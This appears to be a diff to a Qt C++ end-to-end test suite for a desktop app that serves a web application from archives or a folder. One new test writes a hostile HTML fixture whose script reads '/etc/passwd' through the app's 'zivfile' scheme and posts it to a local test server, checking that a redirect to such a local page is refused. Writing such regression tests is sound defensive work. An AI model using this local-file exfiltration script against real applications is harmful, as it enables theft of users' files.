@@ -307,7 +307,8 @@ QList<qint64> renderProcesses(const QByteArray &environmentMark)
 class Installation
 {
 public:
-    enum class Content { Zip, Zivcab, PlainFiles, NoArchive, ZipAsZivcab, DamagedZip, FolderWithoutArchive };
+    enum class Content { Zip, Zivcab, PlainFiles, NoArchive, ZipAsZivcab, DamagedZip, FolderWithoutArchive,
+                         FolderWithFolderArchive, FolderWithDamagedArchive };
 
     explicit Installation(Content content, bool visualSettings = true)
         : title(QStringLiteral("E2E window %1").arg(QUuid::createUuid().toString(QUuid::WithoutBraces)))
@@ -341,6 +342,21 @@ public:
             manager = QStringLiteral("zivcab");
             interceptor = QStringLiteral("ForwardRequestInterceptor");
             QVERIFY(copyTree(stage(QStringLiteral("tree/webapp")), binDir + QStringLiteral("/webapp")));
+            break;
+        case Content::FolderWithFolderArchive:
+        case Content::FolderWithDamagedArchive:
+            // A data.bin that cannot be opened: the pages come from the folder all the same.
+            manager = QStringLiteral("zivcab");
+            interceptor = QStringLiteral("ForwardRequestInterceptor");
+            QVERIFY(copyTree(stage(QStringLiteral("tree/webapp")), binDir + QStringLiteral("/webapp")));
+            if (content == Content::FolderWithFolderArchive) {
+                QVERIFY(QDir().mkpath(binDir + QStringLiteral("/data.bin")));
+            } else {
+                QFile archive(binDir + QStringLiteral("/data.bin"));
+                QVERIFY(QFile::copy(stage(QStringLiteral("e2e.zivcab")), archive.fileName()));
+                QVERIFY(archive.open(QIODevice::ReadWrite));
+                QVERIFY(archive.resize(archive.size() - 30));
+            }
             break;
         case Content::DamagedZip:
             QVERIFY(QFile::copy(stage(QStringLiteral("e2e-damaged.zip")), binDir + QStringLiteral("/data.bin")));
@@ -457,11 +473,19 @@ private:
 private slots:
     void loadsFromZip() { runsMainScenario(Installation::Content::Zip, QStringLiteral("zivzip:")); }
     void loadsFromZivcab() { runsMainScenario(Installation::Content::Zivcab, QStringLiteral("zivzip:")); }
-    void loadsFromPlainFiles() { runsMainScenario(Installation::Content::PlainFiles, QStringLiteral("file:")); }
+    // The folder's pages are served through "zivfile", which gives each file its type.
+    void loadsFromPlainFiles() { runsMainScenario(Installation::Content::PlainFiles, QStringLiteral("zivfile:")); }
     void loadsFromFolderWithoutArchive()
     {
-        runsMainScenario(Installation::Content::FolderWithoutArchive, QStringLiteral("file:"));
+        runsMainScenario(Installation::Content::FolderWithoutArchive, QStringLiteral("zivfile:"));
     }
+    void loadsFromFolderWithUnusableArchive_data();
+    void loadsFromFolderWithUnusableArchive();
+    void wrappedMediaWithoutCopyRefused();
+    void modernWebAppFeatures_data();
+    void modernWebAppFeatures();
+    void redirectToLocalPageRefused_data();
+    void redirectToLocalPageRefused();
     void windowFollowsSettings_data();
     void windowFollowsSettings();
     void missingArchiveEndsStart();
@@ -1510,6 +1534,126 @@ void tst_E2E::exitCutsOffPoolWork()
     QCOMPARE(again->exitStatus(), QProcess::NormalExit);
     QCOMPARE(again->exitCode(), pageSuccess);
     QVERIFY(pageLines(installation.log()).contains(QStringLiteral("E2E scenario exit-again")));
+}
+
+void tst_E2E::loadsFromFolderWithUnusableArchive_data()
+{
+    QTest::addColumn<int>("content");
+    QTest::newRow("data.bin is a folder") << int(Installation::Content::FolderWithFolderArchive);
+    QTest::newRow("data.bin is damaged") << int(Installation::Content::FolderWithDamagedArchive);
+}
+
+// With the pages in the folder beside the program, a zivcab archive that cannot be opened does not
+// end the start: the application runs from the folder, and the log says why the archive is unused.
+void tst_E2E::loadsFromFolderWithUnusableArchive()
+{
+    QFETCH(int, content);
+    runsMainScenario(static_cast<Installation::Content>(content), QStringLiteral("zivfile:"));
+}
+
+// A wrapped medium whose copy cannot be made (the temporary folder is a file) is refused, never
+// served with its header.
+void tst_E2E::wrappedMediaWithoutCopyRefused()
+{
+    Installation installation(Installation::Content::PlainFiles);
+    const QByteArray header = QByteArray::fromHex("093EEE2304555C8D");
+    QFile medium(installation.binDir + QStringLiteral("/webapp/files/wrapped.mp3"));
+    QVERIFY(medium.open(QIODevice::WriteOnly));
+    medium.write(header + "ID3 the playable part");
+    medium.close();
+    const QString notAFolder = installation.root.filePath(QStringLiteral("tmp-is-a-file"));
+    QFile file(notAFolder);
+    QVERIFY(file.open(QIODevice::WriteOnly));
+    file.close();
+    installation.environment.insert(QStringLiteral("TMPDIR"), notAFolder);
+
+    QProcess *program = installation.start({QStringLiteral("--open-uri=e2e:wrapped")});
+    QVERIFY(Installation::finishes(program));
+    const QString log = installation.log();
+    const QStringList lines = pageLines(log);
+    for (const char *name : {"wrapped-media-refused", "plain-file-served"})
+        QVERIFY2(lines.contains(QStringLiteral("E2E case %1 ok").arg(QLatin1String(name))), qPrintable(lines.join('\n')));
+    QCOMPARE(program->exitCode(), pageSuccess);
+    QVERIFY2(log.contains(QStringLiteral("Cannot create a temporary copy of '")), qPrintable(log));
+}
+
+void tst_E2E::modernWebAppFeatures_data()
+{
+    QTest::addColumn<int>("content");
+    QTest::newRow("zip") << int(Installation::Content::Zip);
+    QTest::newRow("zivcab") << int(Installation::Content::Zivcab);
+    QTest::newRow("folder") << int(Installation::Content::PlainFiles);
+}
+
+// A module script and a module worker run, WebAssembly compiles as it streams in and a manifest
+// has its type, whichever way the application is served; an archive page's sandboxed frame loads
+// the archive's image.
+void tst_E2E::modernWebAppFeatures()
+{
+    QFETCH(int, content);
+    Installation installation(static_cast<Installation::Content>(content));
+    QProcess *program = installation.start({QStringLiteral("--open-uri=e2e:modern")});
+    QVERIFY(Installation::finishes(program));
+    const QStringList lines = pageLines(installation.log());
+    const QStringList failed = lines.filter(QStringLiteral(" FAIL: "));
+    QVERIFY2(failed.isEmpty(), qPrintable(failed.join(QLatin1Char('\n'))));
+    QStringList cases{QStringLiteral("module-script"), QStringLiteral("module-worker"), QStringLiteral("wasm-type"),
+                      QStringLiteral("wasm-streaming"), QStringLiteral("manifest-type")};
+    if (static_cast<Installation::Content>(content) != Installation::Content::PlainFiles)
+        cases << QStringLiteral("sandboxed-frame-image");
+    for (const QString &name : cases)
+        QVERIFY2(lines.contains(QStringLiteral("E2E case %1 ok").arg(name)), qPrintable(name));
+    QCOMPARE(program->exitCode(), pageSuccess);
+}
+
+void tst_E2E::redirectToLocalPageRefused_data()
+{
+    QTest::addColumn<bool>("inFrame");
+    QTest::newRow("the page") << false;
+    QTest::newRow("a frame of the page") << true;
+}
+
+// The application's page (or a frame of it) goes to a remote address that redirects to a local
+// HTML file (one a download could have left): that file must not load as the application's own
+// page, with the bridge and the local files; it would post what it read to the remote site.
+void tst_E2E::redirectToLocalPageRefused()
+{
+    QFETCH(bool, inFrame);
+    Installation installation(Installation::Content::Zivcab);
+    RemoteSite site({});
+    QVERIFY(site.isReady());
+    const QString evil = installation.root.filePath(QStringLiteral("downloads/evil.html"));
+    QVERIFY(QDir().mkpath(QFileInfo(evil).absolutePath()));
+    QFile page(evil);
+    QVERIFY(page.open(QIODevice::WriteOnly));
+    page.write(QStringLiteral(R"(<html><body><script>
+function report(name, value) {
+    var x = new XMLHttpRequest();
+    x.open("POST", "http://127.0.0.1:%1/report");
+    x.send("evil " + name + "\t" + value);
+}
+report("loaded", location.href);
+var r = new XMLHttpRequest();
+r.open("GET", "zivfile:///etc/passwd");
+r.onload = function () { report("read", r.responseText.length); };
+r.onerror = function () { report("read", "failed"); };
+r.send();
+</script></body></html>)").arg(site.port()).toUtf8());
+    page.close();
+
+    QProcess *program = installation.start({QStringLiteral("--open-uri=e2e:redirect?port=%1&evil=%2&frame=%3")
+                                                    .arg(site.port())
+                                                    .arg(evil)
+                                                    .arg(inFrame ? 1 : 0)});
+    const QString refusal = QStringLiteral("[warning] shell.web: Refused a \"zivfile\" %1 reached through a redirect "
+                                           "from a foreign address")
+                                    .arg(inFrame ? QStringLiteral("frame") : QStringLiteral("page"));
+    QTRY_VERIFY_WITH_TIMEOUT(installation.log().contains(refusal) || site.reports().contains(QStringLiteral("evil loaded")),
+                             runTimeoutMs);
+    QVERIFY2(!site.reports().contains(QStringLiteral("evil loaded")),
+             qPrintable(site.reports().value(QStringLiteral("evil loaded"))));
+    QVERIFY(pageLines(installation.log()).filter(QStringLiteral("E2E redirect through http://127.0.0.1:")).size() == 1);
+    QCOMPARE(program->state(), QProcess::Running);
 }
 
 QTEST_GUILESS_MAIN(tst_E2E)
